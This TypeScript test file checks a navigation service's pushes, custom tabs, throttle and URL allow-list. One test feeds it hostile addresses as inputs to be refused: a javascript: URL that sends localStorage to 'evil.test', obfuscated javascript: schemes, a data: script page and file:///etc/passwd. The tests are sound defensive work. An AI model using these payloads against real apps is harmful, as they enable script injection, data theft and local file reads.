/*
 * Runs the navigation service against fakes and checks whether a `navigate` call pushes a screen,
 * opens a custom tab or does nothing. The setup function records actions and tabs in two arrays
 * and gives the throttle's answers from a list. The order under test is address first, throttle
 * second, tab or push last, so a refused address uses up no throttle answer. Resets take a
 * separate path that does not ask the throttle.
 */
import { externalAddress, NavigationServiceImpl } from './NavigationService';

/**
 * `allow` holds one throttle answer per question, used in order; once the list is empty,
 * everything is allowed. `tabFails` makes each opening of a tab reject.
 */
function setup(opts: { allow?: boolean[]; tabFails?: boolean } = {}) {
  const dispatched: { type: string; payload?: { name?: string; params?: unknown; index?: number; routes?: unknown[] } }[] = [];
  const tabs: { url: string; options: unknown }[] = [];
  // Copied because `shift` below empties the list, which would otherwise change the caller's
  // array.
  const allow = [...(opts.allow ?? [true, true, true, true])];
  const nav = new NavigationServiceImpl({
    // `??` replaces only the undefined of an empty list; with `||` a listed false would turn into
    // true and no refusal could be tested.
    canIOpen: () => allow.shift() ?? true,
    toolbarColor: () => '#123456',
    customTab: {
      openURL: async (url, options) => {
        // Recorded before the failure is thrown, so a failed attempt still counts as a tab.
        tabs.push({ url, options });
        if (opts.tabFails) throw new Error('no tab');
      },
    },
  });
  // Needed before any navigation: without a container the service drops its actions silently, and
  // `dispatched` would stay empty.
  nav.setContainer({ dispatch: (a) => void dispatched.push(a as (typeof dispatched)[number]) });
  return { nav, dispatched, tabs };
}

const web = (url: string) => ({ data: { type: 'web', content: { url } }, title: 'Sito', open: {} });

describe('externalAddress', () => {
  // A "webView" item carries its address on the item itself, "web" and "facebook" under `content`.
  // Other types, a missing `content`, a number in place of text and missing parameters all give
  // "".
  it.each([
    [{ data: { type: 'webView', url: 'https://a.test' } }, 'https://a.test'],
    [{ data: { type: 'web', content: { url: 'https://b.test' } } }, 'https://b.test'],
    [{ data: { type: 'facebook', content: { url: 'https://fb.test' } } }, 'https://fb.test'],
    [{ data: { type: 'web', content: { url: '' } } }, ''],
    [{ data: { type: 'web' } }, ''],
    [{ data: { type: 'news', content: { url: 'https://n.test' } } }, ''],
    [{ data: { type: 'webView', url: 42 } }, ''],
    [undefined, ''],
  ])('%j -> %p', (params, url) => {
    // The cast lets malformed parameters past the type check.
    expect(externalAddress(params as never)).toBe(url);
  });
});

describe('navigate', () => {
  it('pushes a section', async () => {
    const { nav, dispatched } = setup();
    await nav.navigate('AppHandler', { data: { type: 'news' }, title: 'News', open: {} });
    expect(dispatched).toEqual([{ type: 'PUSH', payload: { name: 'AppHandler', params: { data: { type: 'news' }, title: 'News', open: {} } } }]);
  });

  it('opens a web item in the custom tab with the bar colour, and pushes nothing', async () => {
    const { nav, dispatched, tabs } = setup();
    await nav.navigate('AppHandler', web('https://example.test/'));
    expect(tabs).toEqual([{ url: 'https://example.test/', options: { toolbarColor: '#123456' } }]);
    expect(dispatched).toEqual([]);
  });

  it('falls back to a push with the same parameters when the custom tab fails', async () => {
    const { nav, dispatched, tabs } = setup({ tabFails: true });
    const params = { data: { type: 'webView', url: 'https://x.test' }, title: '_blank_', open: { view: 'detail' } };
    await nav.navigate('AppHandler', params);
    // One attempted tab and one push: the service catches the rejection and pushes the parameters
    // it was given.
    expect(tabs).toHaveLength(1);
    expect(dispatched).toEqual([{ type: 'PUSH', payload: { name: 'AppHandler', params } }]);
  });

  it('pushes a web item with an empty address instead of opening a tab', async () => {
    const { nav, dispatched, tabs } = setup();
    // An empty address skips the allow-list, which could only refuse it, and goes on as an
    // ordinary push.
    await nav.navigate('AppHandler', web(''));
    expect(tabs).toEqual([]);
    expect(dispatched).toHaveLength(1);
  });

  // The addresses include a leading blank with mixed case and a tab inside the scheme's name,
  // forms that a plain prefix comparison would miss.
  it.each([
    ['a "web" item', { data: { type: 'web', content: { url: 'javascript:fetch("//evil.test/"+localStorage)' } } }],
    ['a "facebook" item', { data: { type: 'facebook', content: { url: ' JavaScript:alert(1)' } } }],
    ['a "webView" item', { data: { type: 'webView', url: 'java\tscript:alert(1)' } }],
    ['a data page', { data: { type: 'web', content: { url: 'data:text/html,<script>alert(1)</script>' } } }],
    ['a local file', { data: { type: 'webView', url: 'file:///etc/passwd' } }],
  ])('opens nothing and pushes nothing for %s with a refused address, and keeps the throttle', async (_name, params) => {
    // One permission, then a refusal. If the refused address had used the first answer, the second
    // call would meet false and `dispatched` would stay empty.
    const { nav, dispatched, tabs } = setup({ allow: [true, false] });
    await nav.navigate('AppHandler', params);
    expect(tabs).toEqual([]);
    expect(dispatched).toEqual([]);
    // the refused tap took no turn: the next one still opens
    await nav.navigate('AppHandler', { data: { type: 'news' } });
    expect(dispatched).toHaveLength(1);
  });

  it('opens the address the allow-list gives, without its blanks', async () => {
    const { nav, tabs } = setup();
    // The tab has to get the allow-list's result rather than the raw text, which still has its
    // blanks.
    await nav.navigate('AppHandler', web('  https://example.test/a '));
    expect(tabs.map((t) => t.url)).toEqual(['https://example.test/a']);
  });

  it('drops a navigation the throttle refuses, tab included', async () => {
    // One refusal for each of the two calls; the throttle is asked before the tab is opened.
    const { nav, dispatched, tabs } = setup({ allow: [false, false] });
    await nav.navigate('AppHandler', { data: { type: 'news' } });
    await nav.navigate('AppHandler', web('https://example.test/'));
    expect(dispatched).toEqual([]);
    expect(tabs).toEqual([]);
  });
});

describe('reset and multireset', () => {
  it('replace the stack with one or two screens, never throttled', () => {
    // The refusals are there to be ignored: if either reset asked the throttle, its action would
    // be missing below.
    const { nav, dispatched } = setup({ allow: [false, false, false] });
    nav.reset('AppHandler', { open: { view: '', from: 'buy' } });
    nav.multireset('AppHandler', { open: { view: '' } }, { data: { type: 'payNow' }, title: '', open: { view: '', TransactionRif: 'T1' } });
    expect(dispatched[0]).toEqual({
      type: 'RESET',
      payload: { index: 0, routes: [{ name: 'AppHandler', params: { open: { view: '', from: 'buy' } } }] },
    });
    // Index 1 makes the second route the shown screen, with the first beneath it for Back.
    expect(dispatched[1].payload?.index).toBe(1);
    expect(dispatched[1].payload?.routes).toEqual([
      { name: 'AppHandler', params: { open: { view: '' } } },
      { name: 'AppHandler', params: { data: { type: 'payNow' }, title: '', open: { view: '', TransactionRif: 'T1' } } },
    ]);
  });
});
